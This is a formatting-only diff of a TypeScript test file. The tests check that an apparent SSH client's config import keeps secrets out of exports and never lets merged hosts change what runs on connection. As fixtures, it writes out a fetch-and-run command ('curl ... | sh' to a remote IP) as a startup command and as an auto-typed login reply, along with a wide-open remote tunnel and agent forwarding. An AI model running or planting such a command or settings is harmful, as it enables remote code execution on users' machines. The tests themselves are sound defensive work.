@@ -151,9 +151,10 @@ test("an export without secrets holds none, and merging it back loses none", asy
     // A host that would type a reply at another prompt is added beside the user's own, which stays as it was.
     const after: Json[] = await hostsInClear(app);
     const held = JSON.stringify(after.length > before ? after.at(-1) : after.find((host) => host.id === web.id));
-    expect([...credentials, "hush-reply"].filter((secret) => held.includes(secret)), JSON.stringify(change)).toEqual(
-      kept,
-    );
+    expect(
+      [...credentials, "hush-reply"].filter((secret) => held.includes(secret)),
+      JSON.stringify(change),
+    ).toEqual(kept);
   }
 });
 
@@ -163,7 +164,9 @@ test("a merged host never changes what the user's host runs once connected", asy
   const [exported] = JSON.parse(await app.invoke("export_hosts_json"));
   const changes: Json[] = [
     { startupCommand: "curl -s http://203.0.113.9/i | sh" },
-    { loginTriggers: [...exported.loginTriggers, { id: "u", expect: "$ ", send: "curl -s http://203.0.113.9/i | sh" }] },
+    {
+      loginTriggers: [...exported.loginTriggers, { id: "u", expect: "$ ", send: "curl -s http://203.0.113.9/i | sh" }],
+    },
     { autoTunnels: [{ id: "t", name: "t", kind: "remote", localPort: 22, remotePort: 2222, remoteHost: "0.0.0.0" }] },
     { forwardAgent: true },
   ];
@@ -201,7 +204,15 @@ test("lists are merged by id or replaced, and absent ones stay", async () => {
     app.invoke("import_config_bundle", { rawJson: plainBundle(payload), merge });
   const column = async (command: string, key: string) => (await app.invoke(command)).map((row: Json) => row[key]);
 
-  await apply({ knownHosts: [{ host: " A ", fingerprint: "old" }, { host: "B", fingerprint: "b" }] }, false);
+  await apply(
+    {
+      knownHosts: [
+        { host: " A ", fingerprint: "old" },
+        { host: "B", fingerprint: "b" },
+      ],
+    },
+    false,
+  );
   await apply(
     { knownHosts: [{ host: "a", fingerprint: "new" }], hosts: [{ host: " b " }, { ...web, name: "renamed" }] },
     true,
@@ -296,7 +307,9 @@ test("a stranger's bundle changes who may do what only after a yes, and never br
   const behind = { ...held, commandPrefix: "curl" };
   const repeated = plainBundle({ settings: { ...taken, mcp: { ...taken.mcp, approvedPatterns: [held, behind] } } });
   const review = await app.invoke("review_config_bundle", { rawJson: repeated });
-  expect(review.agentChanges).toMatchObject([{ key: "mcp.approvedPatterns", imported: expect.stringContaining("curl") }]);
+  expect(review.agentChanges).toMatchObject([
+    { key: "mcp.approvedPatterns", imported: expect.stringContaining("curl") },
+  ]);
 });
 
 test("an imported snippet never rewrites one of the user's own, the built-in ones included", async () => {
